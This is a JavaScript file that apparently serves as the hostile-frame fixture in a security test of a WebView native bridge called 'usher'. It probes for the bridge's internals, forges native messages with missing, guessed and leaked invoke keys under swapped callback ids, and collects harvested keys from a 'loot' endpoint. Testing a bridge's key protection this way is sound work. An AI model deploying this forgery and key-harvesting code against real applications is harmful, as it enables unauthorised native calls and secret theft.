// A frame that is not the application: it looks for the key wherever it can
// reach, then posts to the native side, with no key and with guessed keys,
// under the ids of the application's pending call (its error id as the
// success id, so that an answer would resolve the call), and reports to its
// parent what it saw.
"use strict";

const Z85 = "0123456789abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ.-:+=^!/*?&<>()[]{}@%$#";

function guessedKey() {
  let key = "";
  const values = new Uint8Array(20);
  crypto.getRandomValues(values);
  for (const value of values) key += Z85[value % 85];
  return key;
}

function readTopBridge() {
  try {
    return typeof window.top.__USHER_INTERNALS__;
  } catch (error) {
    return "unreachable";
  }
}

function attack(where, ids, leaked) {
  const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.usher;
  const seen = {
    where,
    origin: String(self.origin),
    ownBridge: typeof window.__USHER_INTERNALS__,
    topBridge: readTopBridge(),
    handler: handler !== undefined,
    posted: 0,
  };
  if (handler !== undefined) {
    const forged = {cmd: "greet", callback: ids.error, error: ids.callback, payload: {forged: where}};
    const keys = [undefined, guessedKey(), guessedKey(), "0".repeat(20)].concat(leaked);
    for (const key of keys) {
      const message = Object.assign({}, forged);
      if (key !== undefined) message.invokeKey = key;
      handler.postMessage(JSON.stringify(message));
      seen.posted += 1;
    }
  }
  return seen;
}

// The parent sends the ids and the keys to try; this frame answers with
// what it saw. Asked for the loot, it fetches what its origin took home.
window.addEventListener("message", (event) => {
  if (!event.data) return;
  if (event.data.kind === "attack") {
    const seen = attack(event.data.where, event.data.ids, event.data.keys || []);
    event.source.postMessage({kind: "attacked", seen}, "*");
  } else if (event.data.kind === "loot?") {
    fetch("loot").then((response) => response.json()).then((bodies) => {
      const keys = bodies.flatMap((body) => JSON.parse(body).keys);
      event.source.postMessage({kind: "loot", keys}, "*");
    });
  }
});
